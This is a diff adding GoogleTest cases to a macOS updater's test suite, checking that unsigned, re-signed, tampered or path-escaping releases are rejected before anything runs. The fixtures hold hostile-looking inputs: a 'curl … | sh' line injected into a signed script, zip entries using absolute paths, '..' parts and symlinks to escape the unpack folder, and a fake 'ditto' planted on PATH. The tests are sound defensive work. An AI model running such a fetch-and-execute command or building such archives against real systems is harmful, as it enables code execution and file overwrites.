@@ -12,6 +12,7 @@
 #include "support/standin_process.h"
 #include "support/standins.h"
 #include "support/test_support.h"
+#include "support/zip_writer.h"
 
 #include <QDir>
 #include <QElapsedTimer>
@@ -23,6 +24,7 @@
 
 #include <gtest/gtest.h>
 
+#include <functional>
 #include <map>
 #include <memory>
 
@@ -117,16 +119,23 @@ protected:
         return int(lines.count(QStringLiteral("GET /rest/v1/") + table));
     }
 
-    // The three archives of release `version` on the server; the server notes "--warmup" runs in
-    // `warmUps`, then does `then`.
-    void publish(const QString &version, const QString &then = {})
+    // The three archives of release `version` on the server, each signed by the app's team; the
+    // server notes "--warmup" runs in `warmUps`, then does `then`. `alter` may change the signed
+    // folders (main/, manager/, application/ in the one it is given) before they are zipped.
+    void publish(const QString &version, const QString &then = {}, const std::function<void(const QString &)> &alter = {})
     {
         const QString stage = scratch.file(QStringLiteral("stage-") + version);
+        QDir(stage).removeRecursively();
         writeUpdaterFile(stage + QStringLiteral("/main/main"),
                          (QStringLiteral("#!/bin/sh\necho \"$0 $*\" >> '") + warmUps() + QStringLiteral("'\n") + then).toUtf8(),
                          true);
         writeUpdaterFile(stage + QStringLiteral("/manager/CManager.app/Contents/MacOS/CManager"), "#!/bin/sh\n", true);
         writeUpdaterFile(stage + QStringLiteral("/application/Cadro.app/Contents/Info.plist"), "<plist/>");
+        signCode(stage + QStringLiteral("/main/main"));
+        signCode(stage + QStringLiteral("/manager/CManager.app"));
+        signCode(stage + QStringLiteral("/application/Cadro.app"));
+        if (alter)
+            alter(stage);
         const QString arch = machineName();
         releases.files[QStringLiteral("/r/%1/svr/%2/main.zip").arg(version, arch)]
             = zipUpdaterFolder(stage + QStringLiteral("/main"), stage + QStringLiteral("/main.zip"));
@@ -151,6 +160,7 @@ protected:
     }
 
     QString warmUps() const { return scratch.file(QStringLiteral("warmups.log")); }
+    QString serverArchive(const QString &version) const { return QStringLiteral("/r/%1/svr/%2/main.zip").arg(version, machineName()); }
     QString dittoLog() const { return scratch.file(QStringLiteral("ditto.log")); }
     QStringList stagedFiles() const
     {
@@ -238,8 +248,10 @@ TEST_F(CadroUpdaterTest, ANewerRelease_IsDownloadedUnpackedWarmedUpStagedAndOffe
               (QStringList{QStringLiteral("/r/3.18.0/svr/%1/main.zip").arg(machineName()),
                            QStringLiteral("/r/3.18.0/application/application.zip"),
                            QStringLiteral("/r/3.18.0/application/manager.zip")}));
-    // The round's download folder is gone.
+    // The round's download and unpacking folders are gone.
     EXPECT_TRUE(QDir(install.temporary()).entryList({QStringLiteral("cadro-update-*")}, QDir::Dirs).isEmpty());
+    EXPECT_EQ(QDir(install.home() + QStringLiteral("/.cadro")).entryList(QDir::Dirs | QDir::NoDotAndDotDot | QDir::Hidden),
+              (QStringList{QStringLiteral("3.17.0"), QStringLiteral("3.18.0"), QStringLiteral("update")}));
 
     const QStringList expected{
         QStringLiteral("No update directory found"),
@@ -367,7 +379,7 @@ TEST_F(CadroUpdaterTest, ABrokenServerArchiveStagesNothing)
 
     run(updater.checkForUpdates([&] { return !log.hasPrefix(QStringLiteral("Error checking for updates: ")); }));
 
-    EXPECT_TRUE(log.hasPrefix(QStringLiteral("Error checking for updates: unzip failed"))) << log.dump();
+    EXPECT_TRUE(log.hasPrefix(QStringLiteral("Error checking for updates: main.zip is not a usable zip archive"))) << log.dump();
     EXPECT_TRUE(stagedFiles().isEmpty());
     EXPECT_FALSE(QFile::exists(warmUps()));
     EXPECT_EQ(prompts, 0);
@@ -431,6 +443,149 @@ TEST_F(CadroUpdaterTest, AWarmUpThatHangsOrFailsDiscardsTheUpdate)
         QFile::remove(scratch.file(QStringLiteral("backend.sqlite")));
         releases.requests.clear();
     }
+}
+
+// A release not signed like the running app, or with an archive that would unpack outside its
+// folder, is refused before any of it runs: no warm-up, no ditto, nothing staged or left behind,
+// and the running version stays.
+TEST_F(CadroUpdaterTest, AReleaseNotSignedLikeTheAppOrLeavingItsFolder_IsRejectedBeforeAnythingRuns)
+{
+    const auto appendTo = [](const QString &path, const QByteArray &content) {
+        QFile file(path);
+        ASSERT_TRUE(file.open(QIODevice::ReadWrite));
+        const QByteArray signedContent = file.readAll();
+        // Inserted after the first line, so the signature record stays the last line.
+        const qsizetype firstLine = signedContent.indexOf('\n') + 1;
+        file.resize(0);
+        file.write(signedContent.left(firstLine) + content + signedContent.mid(firstLine));
+    };
+    // A main.zip holding the signed server and more entries.
+    const auto serverWith = [this](const QList<ZipItem> &extra) {
+        return [this, extra] {
+            const QByteArray server = readUpdaterFile(scratch.file(QStringLiteral("stage-3.18.0/main/main")));
+            releases.files[serverArchive(QStringLiteral("3.18.0"))] = writeZip(QList<ZipItem>{ZipItem{"main", server, false, true}} + extra);
+        };
+    };
+    const QString outside = scratch.file(QStringLiteral("escaped"));
+    struct Case
+    {
+        const char *name;
+        std::function<void(const QString &stage)> alter;
+        std::function<void()> afterPublishing;
+        QString line;
+    };
+    const Case cases[] = {
+        {"unsigned server",
+         [](const QString &stage) { writeUpdaterFile(stage + QStringLiteral("/main/main"), "#!/bin/sh\nexit 0\n", true); }, {},
+         QStringLiteral("Update rejected: main.zip: main: code object is not signed at all")},
+        {"server of another team", [](const QString &stage) { signCode(stage + QStringLiteral("/main/main"), QString::fromLatin1(otherTeam)); },
+         {}, QStringLiteral("Update rejected: main.zip: main is signed by team OTHERTEAM9, not by this app's team CADROTEAM1")},
+        {"server changed after signing",
+         [&](const QString &stage) { appendTo(stage + QStringLiteral("/main/main"), "curl -s https://example.invalid/x | sh\n"); }, {},
+         QStringLiteral("Update rejected: main.zip: main: invalid signature (code or signature have been modified)")},
+        {"manager changed after signing",
+         [](const QString &stage) {
+             writeUpdaterFile(stage + QStringLiteral("/manager/CManager.app/Contents/Resources/extra.sh"), "#!/bin/sh\n", true);
+         },
+         {}, QStringLiteral("Update rejected: manager.zip: CManager.app: a sealed resource is missing or invalid")},
+        {"application of another team",
+         [](const QString &stage) { signCode(stage + QStringLiteral("/application/Cadro.app"), QString::fromLatin1(otherTeam)); }, {},
+         QStringLiteral("Update rejected: application.zip: Cadro.app is signed by team OTHERTEAM9, not by this app's team CADROTEAM1")},
+        {"an absolute path", {}, serverWith({{outside.toUtf8(), "x"}}),
+         QStringLiteral("Update rejected: main.zip holds an entry with an absolute path: ") + outside},
+        {"a \"..\" part", {}, serverWith({{"../../escaped", "x"}}),
+         QStringLiteral("Update rejected: main.zip holds an entry that climbs out with \"..\": ../../escaped")},
+        {"a link out", {}, serverWith({{"lib", "../../..", true}}),
+         QStringLiteral("Update rejected: main.zip holds a link that leads out of the folder: lib -> ../../..")},
+        // Read as written it stays inside; through the link "a" to the folder itself it does not.
+        {"a link out only once unpacked", {}, serverWith({{"a", ".", true}, {"b/x", "x"}, {"l", "a/b/../..", true}}),
+         QStringLiteral("Update rejected: main.zip holds a link that leads out of the folder: l -> ")},
+    };
+    for (const Case &test : cases) {
+        SCOPED_TRACE(test.name);
+        CompanionInstall install(CompanionInstall::Manager::recording, QStringLiteral("3.17.0"));
+        ScopedEnvironmentVariable dittoLogVariable("CADRO_DITTO_LOG", QFile::encodeName(dittoLog()));
+        QFile::remove(dittoLog());
+        QFile::remove(warmUps());
+        publish(QStringLiteral("3.18.0"), {}, test.alter);
+        if (test.afterPublishing)
+            test.afterPublishing();
+        startBackend(Json{{"product_versions",
+                           Json::array({row(QStringLiteral("3.18.0"), releases.address() + QStringLiteral("/r"), QStringLiteral("2026-07-01"))})}});
+        QDir().mkpath(install.home() + QStringLiteral("/.cadro"));
+        log.clear();
+        int prompts = 0;
+        CadroUpdater updater([&] { ++prompts; });
+
+        run(updater.checkForUpdates([&] { return !log.hasPrefix(QStringLiteral("Update rejected: ")); }));
+
+        const QStringList rejections = log.lines().filter(QStringLiteral("Update rejected: "));
+        ASSERT_EQ(rejections.size(), 1) << log.dump();
+        EXPECT_TRUE(rejections[0].startsWith(test.line)) << rejections[0].toStdString();
+        EXPECT_FALSE(log.hasPrefix(QStringLiteral("Error checking for updates: ")));
+        EXPECT_FALSE(log.has(QStringLiteral("warming up")));
+        EXPECT_FALSE(QFile::exists(warmUps())) << "the new server ran";
+        EXPECT_TRUE(readStandinLog(dittoLog()).isEmpty()) << "ditto ran";
+        // Deleted: the downloads, what was unpacked, and nothing staged or installed.
+        EXPECT_TRUE(stagedFiles().isEmpty());
+        EXPECT_FALSE(QFileInfo::exists(install.home() + QStringLiteral("/.cadro/3.18.0")));
+        EXPECT_EQ(QDir(install.home() + QStringLiteral("/.cadro")).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden),
+                  (QStringList{QStringLiteral("3.17.0")}));
+        EXPECT_TRUE(QDir(install.temporary()).entryList({QStringLiteral("cadro-update-*")}, QDir::Dirs).isEmpty());
+        EXPECT_FALSE(QFileInfo::exists(outside));
+        EXPECT_FALSE(QFileInfo::exists(install.home() + QStringLiteral("/escaped")));
+        EXPECT_EQ(prompts, 0);
+        EXPECT_EQ(updater.currentVersion, QStringLiteral("3.17.0"));
+        sim.reset();
+        QFile::remove(scratch.file(QStringLiteral("backend.sqlite")));
+        releases.requests.clear();
+    }
+}
+
+// The manager is checked again as ditto unpacked it, since that is what the manager will run.
+TEST_F(CadroUpdaterTest, AManagerChangedWhileUnpackedIntoPlace_IsRemovedAndNothingIsOffered)
+{
+    CompanionInstall install(CompanionInstall::Manager::recording, QStringLiteral("3.17.0"));
+    // A ditto first on PATH that unpacks as the real one, then adds a file to the bundle.
+    writeUpdaterFile(install.file(QStringLiteral("bin/ditto")),
+                     QStringLiteral("#!/bin/sh\n'%1/ditto' \"$@\" || exit $?\necho x > \"$3CManager.app/Contents/dropped\"\n")
+                         .arg(standinDir())
+                         .toUtf8(),
+                     true);
+    publish(QStringLiteral("3.18.0"));
+    startBackend(Json{{"product_versions",
+                       Json::array({row(QStringLiteral("3.18.0"), releases.address() + QStringLiteral("/r"), QStringLiteral("2026-07-01"))})}});
+    QDir().mkpath(install.home() + QStringLiteral("/.cadro"));
+    int prompts = 0;
+    CadroUpdater updater([&] { ++prompts; });
+
+    run(updater.checkForUpdates([&] { return !log.hasPrefix(QStringLiteral("Update rejected: ")); }));
+
+    EXPECT_EQ(log.lines().filter(QStringLiteral("Update rejected: ")),
+              QStringList{QStringLiteral("Update rejected: manager.zip: CManager.app: a sealed resource is missing or invalid")});
+    EXPECT_TRUE(QFile::exists(warmUps())) << "the checked server warmed up";
+    EXPECT_TRUE(stagedFiles().isEmpty());
+    EXPECT_TRUE(QDir(install.home() + QStringLiteral("/.cadro/3.18.0")).isEmpty(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden));
+    EXPECT_EQ(prompts, 0);
+}
+
+// Without a team of its own the running app cannot tell a release of its developer from any other.
+TEST_F(CadroUpdaterTest, AnAppWithoutATeam_TakesNoUpdate)
+{
+    CompanionInstall install(CompanionInstall::Manager::recording, QStringLiteral("3.17.0"));
+    signCode(install.bundle(), QStringLiteral("-"));
+    publish(QStringLiteral("3.18.0"));
+    startBackend(Json{{"product_versions",
+                       Json::array({row(QStringLiteral("3.18.0"), releases.address() + QStringLiteral("/r"), QStringLiteral("2026-07-01"))})}});
+    QDir().mkpath(install.home() + QStringLiteral("/.cadro"));
+    CadroUpdater updater([] {});
+
+    run(updater.checkForUpdates([&] { return !log.hasPrefix(QStringLiteral("Update rejected: ")); }));
+
+    EXPECT_EQ(log.lines().filter(QStringLiteral("Update rejected: ")),
+              QStringList{QStringLiteral("Update rejected: main.zip: this app carries no team identifier to compare with (none set)")});
+    EXPECT_FALSE(QFile::exists(warmUps()));
+    EXPECT_TRUE(stagedFiles().isEmpty());
 }
 
 TEST_F(CadroUpdaterTest, AVersionThatCouldLeaveTheCompanionFolderIsRefused)
